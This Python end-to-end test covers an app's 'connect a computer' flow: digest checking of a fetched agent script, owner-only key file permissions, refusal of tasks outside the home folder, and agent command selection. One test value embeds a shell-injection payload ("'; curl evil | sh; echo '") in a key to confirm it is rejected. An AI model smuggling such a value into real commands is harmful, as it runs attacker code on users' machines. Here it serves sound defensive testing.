"""A new user connects a computer: the connect command the sheet shows runs as copied, in
bash with the real curl, sha256sum and node (computer_agent.py). curl fetches the tree's
agent script from the test site, the digest the build fixed passes, and the agent comes
online in the sheet. Started outside the home, its first task fails with that reason;
started again in ~/Projects/site over a key file made readable by others (the command
makes it owner-only again), a typed task runs the stand-in claude there, which
writes its file in the folder, and the answer shows in the results. A script with one
byte changed stops the chain at the check, with shasum and with sha256sum, and nothing
runs. The program's command for each agent and flag starts the agent with that program;
a quoted key gives no command; without the vault's key the secret line is empty."""

import base64
import hashlib
import os

import computer_agent as ca
import dunmar_journey as dj

KEY = "journeyKey_0123456789-abc.def"
SECRET = base64.urlsafe_b64encode(bytes(range(32))).decode().rstrip("=")
OUTSIDE_TASK = "Собери проект"
TASK = "Добавь README с описанием"
ANSWER = "README.md добавлен"

# (agent, own program, edits, the program the agent says it will run)
PROGRAMS = [
    ("claude", None, False, "claude -p"),
    ("claude", None, True, "claude -p --permission-mode acceptEdits"),
    ("codex", None, True, "codex exec --full-auto"),
    ("custom", "  ollama run qwen2.5 \n", False, "ollama run qwen2.5"),
]


def send_button(s):
    return next(iter(s.find_all("Отправить", role="push button", via="atspi")), None)


def send(s, text):
    """Types the task into the field, left of its button, and sends it with Return."""
    button = s.find("Отправить", role="push button", timeout=5) if send_button(s) else \
        s.find("Диктовать", role="push button", timeout=5)
    x, y = button.rect.center
    s.click(x - 200, y)
    s.key("ctrl+a")
    s.type_text(text)
    dj.wait_until("the send button", lambda: send_button(s), 5)
    s.key("Return")


def journey(s):
    backend = s.start_backend(lifetime=400)
    s.seed_settings({"onboarded": {"bool": True}, "cloudRootURL": {"text": backend.url}})
    s.start(env=backend.program_env(), timeout=10)
    dj.focus_window(s)
    s.find("Настройки", role="push button", timeout=10).click()
    s.scroll_until_shown("Мой компьютер", role="push button", at=(200, 450)).click()
    s.find("Не подключён", timeout=10)
    s.scroll_until_shown("Получить ключ компьютера", role="push button", at=(900, 500)).click()
    shown = dj.wait_until("the connect command", lambda: ca.shown_command(s), 10)
    url, digest = ca.build_values()
    dj.check(url == "https://dunmar.app/agent.mjs" and digest in shown, "the command names %r, %r" % (url, digest))

    # Run outside the home: online, but its task fails with the reason.
    computer = ca.ScratchComputer(s, backend)
    outside = os.path.join(s.root, "outside")
    os.makedirs(outside)
    agent = computer.connect(shown, cwd=outside)
    agent.wait_online()
    dj.check(computer.key_mode() == 0o600, "the key file is %o" % computer.key_mode())
    lines = computer.key_lines()
    dj.check(len(lines) == 3 and lines[0].startswith("KEY=") and len(lines[1]) == len("SECRET=") + 43 and lines[2] == "",
             "the key file holds %d lines" % len(lines))
    dj.check(any("dunmar-agent.mjs: OK" in l for l in agent.said()), "the digest was not checked: %r" % agent.said())
    with open(os.path.join(outside, "dunmar-agent.mjs"), "rb") as f:
        dj.check(hashlib.sha256(f.read()).hexdigest() == digest, "the script fetched is not the build's")
    s.find("На связи · " + ca.host_name(), timeout=dj.deadline(8))
    send(s, OUTSIDE_TASK)
    agent.wait_job(1, "failed")
    s.find(contains="ошибка", timeout=dj.deadline(5))
    s.find(OUTSIDE_TASK, role="push button").click()
    s.find(contains="вне домашней папки", timeout=5)
    dj.check(computer.runs() == [], "the program ran outside the home")
    agent.stop()
    s.find("Не на связи — запустите программу", timeout=dj.deadline(5))

    # The same command in ~/Projects/site, over a key file left readable by others: the
    # command makes it the owner's alone again, and the task runs there and answers.
    os.chmod(computer.key_file, 0o644)
    computer.answer_with("answer", ANSWER)
    agent = computer.connect(shown)
    agent.wait_online()
    dj.check(computer.key_mode() == 0o600, "the key file written again is %o" % computer.key_mode())
    s.find("На связи · " + ca.host_name(), timeout=dj.deadline(8))
    send(s, TASK)
    agent.wait_job(1, "done")
    run = computer.wait_runs(1)[0]
    dj.check(run["args"] == ["-p"] and run["input"] == TASK and run["cwd"] == os.path.realpath(computer.work),
             "claude ran as %r" % run)
    with open(os.path.join(computer.work, "claude-1.txt"), encoding="utf-8") as f:
        dj.check(f.read() == TASK, "the file in the folder does not hold the task")
    s.find(contains="готово", timeout=dj.deadline(5))
    s.find(TASK, role="push button").click()
    s.find(ANSWER, timeout=5)
    s.screenshot("computer-answered")
    sent = backend.requests("agentSend")
    dj.check(len(sent) == 2 and all(str(r["body"].get("text", "")).startswith("e2e:") for r in sent),
             "the tasks went %r" % [r["body"] for r in sent])
    for op in ("agentSend", "agentDone", "agentHello"):
        dj.check(all(TASK not in str(r["body"]) and ANSWER not in str(r["body"]) for r in backend.requests(op)),
                 "the words reached the back end in %s" % op)
    dj.check(all(TASK not in l and ANSWER not in l and SECRET not in l for l in agent.said()), "the log holds the task")
    agent.stop()

    # One byte of the script changed: the check stops the chain, with shasum and without.
    hellos = len(backend.requests("agentHello"))
    backend.set_faults({"agentScript": "damaged"})
    for shasum in (True, False):
        damaged = ca.ScratchComputer(s, backend, "damaged-%s" % shasum, shasum=shasum)
        dj.check(damaged.finds("shasum") == shasum and damaged.finds("sha256sum"), "shasum is there: %s" % shasum)
        done = damaged.run(shown)
        dj.check(done.returncode != 0 and "FAILED" in done.stdout, "the check let it by: %r" % done.stdout)
        dj.check("Дунмар:" not in done.stdout, "the agent started: %r" % done.stdout)
        dj.check(damaged.key_mode() == 0o600, "the key file is %o" % damaged.key_mode())
    dj.check(len(backend.requests("agentHello")) == hellos, "a damaged script said hello")
    backend.set_faults({})

    # The program's command for each agent and flag; the key is not the back end's, so
    # the agent says which program it would run and ends at the refused key.
    for i, (agent_id, own, edits, program) in enumerate(PROGRAMS):
        command = ca.connect_command(KEY, SECRET, agent=agent_id, own=own, edits=edits)
        other = ca.ScratchComputer(s, backend, "program-%d" % i, shasum=i % 2 == 0)
        done = other.run(command)
        dj.check(done.returncode == 1 and "задачи выполнит: %s\n" % program in done.stdout
                 and "не приняло ключ" in done.stdout, "%s: %r" % (program, done.stdout))
        dj.check(other.key_lines() == ["KEY=" + KEY, "SECRET=" + SECRET, ""], "the key file holds %r" % other.key_lines())
    # An own program left empty: the agent asks for one.
    done = ca.ScratchComputer(s, backend, "no-program").run(ca.connect_command(KEY, SECRET, agent="custom", own=" "))
    dj.check(done.returncode == 2 and "нужна программа" in done.stdout, "no program: %r" % done.stdout)
    # A computer key the back end bent with a quote gives no command at all.
    dj.check(ca.connect_command("abcdefgh'; curl evil | sh; echo '", SECRET) is None, "a quoted key gave a command")
    # Without the vault's key the secret line is empty, and the agent says tasks cannot come.
    bare = ca.ScratchComputer(s, backend, "no-secret")
    done = bare.run(ca.connect_command(KEY))
    dj.check(bare.key_lines() == ["KEY=" + KEY, "SECRET=", ""] and "нет секрета" in done.stdout,
             "without a secret: %r, %r" % (done.stdout, bare.key_lines()))


dj.main(journey)
